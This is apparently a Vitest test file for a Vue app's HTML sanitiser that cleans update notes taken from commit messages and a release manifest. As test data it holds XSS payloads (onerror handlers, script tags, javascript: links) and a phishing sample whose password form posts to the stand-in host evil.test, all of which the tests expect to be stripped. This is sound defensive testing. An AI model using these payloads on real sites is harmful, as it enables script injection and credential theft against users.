// @vitest-environment jsdom
// The sanitiser is checked under jsdom on purpose: DOMPurify under happy-dom lets onerror= and
// javascript: links through.
import { describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';
import SanitizedHtml from '../../src/components/shared/SanitizedHtml.vue';
import { sanitize_html } from '../../src/platform/sanitize_html';
import { NO_NOTES_TEXT, build_update_notes, render_update_notes } from '../../src/platform/update_notes';

const HOSTILE = [
  '<img src="x" onerror="window.__pwned = 1">',
  '<script>window.__pwned = 2</script>',
  '<a href="javascript:window.__pwned = 3">点我</a>',
  '<a href="JaVaScRiPt:alert(1)">大小写</a>',
  '<p onclick="alert(1)">段落</p>',
].join('');

function expect_harmless(container: ParentNode) {
  expect(container.querySelector('script')).toBeNull();
  for (const element of container.querySelectorAll('*')) {
    for (const attribute of element.attributes) {
      expect(attribute.name.startsWith('on')).toBe(false);
      expect(attribute.value.toLowerCase()).not.toContain('javascript:');
    }
  }
}

describe('sanitize_html', () => {
  it('removes scripts, event handlers and javascript: links and keeps the text and safe links', async () => {
    const html = await sanitize_html(`${HOSTILE}<a href="https://code.example.test/c/abc">查看此提交</a>`);
    const box = document.createElement('div');
    box.innerHTML = html;
    expect_harmless(box);
    expect(box.textContent).toContain('点我');
    expect(box.querySelector('a[href="https://code.example.test/c/abc"]')?.textContent).toBe('查看此提交');
  });

  // Release notes keep their text and structure; nothing may restyle or cover the window, ask for a
  // password, make the page fetch, or lead anywhere but a web page in the user's browser.
  const OUT = 'target="_blank" rel="noopener noreferrer"';
  it.each([
    ['a style sheet', '<style>.app-sidebar{display:none}</style><p>说明</p>', '<p>说明</p>'],
    ['a style attribute', '<p style="position:fixed;inset:0;z-index:999">盖住</p>', '<p>盖住</p>'],
    ["the app's own classes and ids", '<div class="update-backdrop" id="app"><p class="x">层</p></div>', '<p>层</p>'],
    [
      'a sign-in form',
      '<form action="https://evil.test/collect"><input type="password" name="password"><button>登录</button></form>',
      '登录',
    ],
    ['other fields', '<textarea>t</textarea><select><option>o</option></select>', 'to'],
    ['a task list box', '<ul><li><input type="checkbox" checked disabled> 完成</li></ul>', '<ul><li> 完成</li></ul>'],
    ['a remote image', '<p><img src="https://evil.test/p.png" alt="图">图后</p>', '<p>图后</p>'],
    ['an inline image', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
    ['a video with a poster', '<video poster="https://evil.test/p.png"><source src="https://evil.test/v.mp4"></video>', ''],
    [
      'audio, frames and embeds',
      '<audio src="https://evil.test/a"></audio><iframe src="https://evil.test"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
      '',
    ],
    [
      'a remote style sheet and a refresh',
      '<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test">',
      '',
    ],
    ['svg', '<svg><a href="https://evil.test"><text>s</text></a></svg>', ''],
    ['a web link', '<a href="http://code.example.test/">网</a>', `<a href="http://code.example.test/" ${OUT}>网</a>`],
    ['a mail link', '<a href="mailto:a@example.test">信</a>', '<a>信</a>'],
    ['a relative address', '<a href="/index.html" title="首页">首页</a>', '<a title="首页">首页</a>'],
    [
      'a link that named its own frame',
      '<a href="https://code.example.test/" target="_self">本窗口</a>',
      `<a href="https://code.example.test/" ${OUT}>本窗口</a>`,
    ],
    [
      'headings, lists, emphasis, code and tables',
      '<h2>新</h2><ol start="3"><li><strong>粗</strong><em>斜</em><del>删</del><code>x</code></li></ol><pre><code>y</code></pre><blockquote>引</blockquote><hr><table><thead><tr><th align="center">甲</th></tr></thead><tbody><tr><td align="right">乙</td></tr></tbody></table>',
      '<h2>新</h2><ol start="3"><li><strong>粗</strong><em>斜</em><del>删</del><code>x</code></li></ol><pre><code>y</code></pre><blockquote>引</blockquote><hr><table><thead><tr><th align="center">甲</th></tr></thead><tbody><tr><td align="right">乙</td></tr></tbody></table>',
    ],
  ])('%s', async (_name, html, remains) => {
    expect(await sanitize_html(html)).toBe(remains);
  });
});

describe('render_update_notes', () => {
  it('renders GitHub-flavoured Markdown with line breaks, sanitised', async () => {
    const html = await render_update_notes(
      `### abc1234\n\n第一行\n第二行\n\n[查看此提交](https://code.example.test/c/abc)\n\n[坏链接](javascript:alert(1))\n\n~~旧的~~\n\n${HOSTILE}`,
    );
    const box = document.createElement('div');
    box.innerHTML = html;
    expect_harmless(box);
    expect(box.querySelector('h3')?.textContent).toBe('abc1234');
    expect(box.querySelector('p')?.innerHTML).toBe('第一行<br>第二行');
    expect(box.querySelector('del')?.textContent).toBe('旧的');
    expect(box.querySelector('a[href="https://code.example.test/c/abc"]')).not.toBeNull();
  });

  // Both sources of notes are outside input: the manifest's notes and the commit messages.
  const PHISHING =
    '<style>.sidebar{display:none}</style><div style="position:fixed;inset:0"><form action="https://evil.test/collect">' +
    '<input type="password" name="password"></form></div>![远程](https://evil.test/p.png)<video poster="https://evil.test/v.png"></video>';
  it.each([
    ['a commit message', () => build_update_notes('0.7.16', { version: '0.7.18' }, async () => [{ sha: 'abc1234def', message: PHISHING, url: 'https://code.example.test/c/abc' }])],
    ['the manifest notes', () => build_update_notes('0.7.16', { version: '0.7.18', body: PHISHING }, async () => [])],
  ])('renders hostile notes from %s as harmless text', async (_name, notes) => {
    const box = document.createElement('div');
    box.innerHTML = await render_update_notes(await notes());
    expect(box.querySelectorAll('style, form, input, img, video, [style], [class]')).toHaveLength(0);
  });

  it('shows the placeholder for empty notes', async () => {
    expect(await render_update_notes('  \n')).toBe(`<p>${NO_NOTES_TEXT}</p>\n`);
  });
});

describe('SanitizedHtml', () => {
  it('inserts only the sanitised form of what it is given, and follows changes', async () => {
    const wrapper = mount(SanitizedHtml, { props: { html: `<p>说明</p>${HOSTILE}` }, attachTo: document.body });
    await vi.waitFor(() => expect(wrapper.text()).toContain('说明'));
    expect_harmless(wrapper.element);
    expect((window as unknown as { __pwned?: number }).__pwned).toBeUndefined();
    await wrapper.setProps({ html: '<em>新的</em>' });
    await vi.waitFor(() => expect(wrapper.find('em').text()).toBe('新的'));
    wrapper.unmount();
  });
});
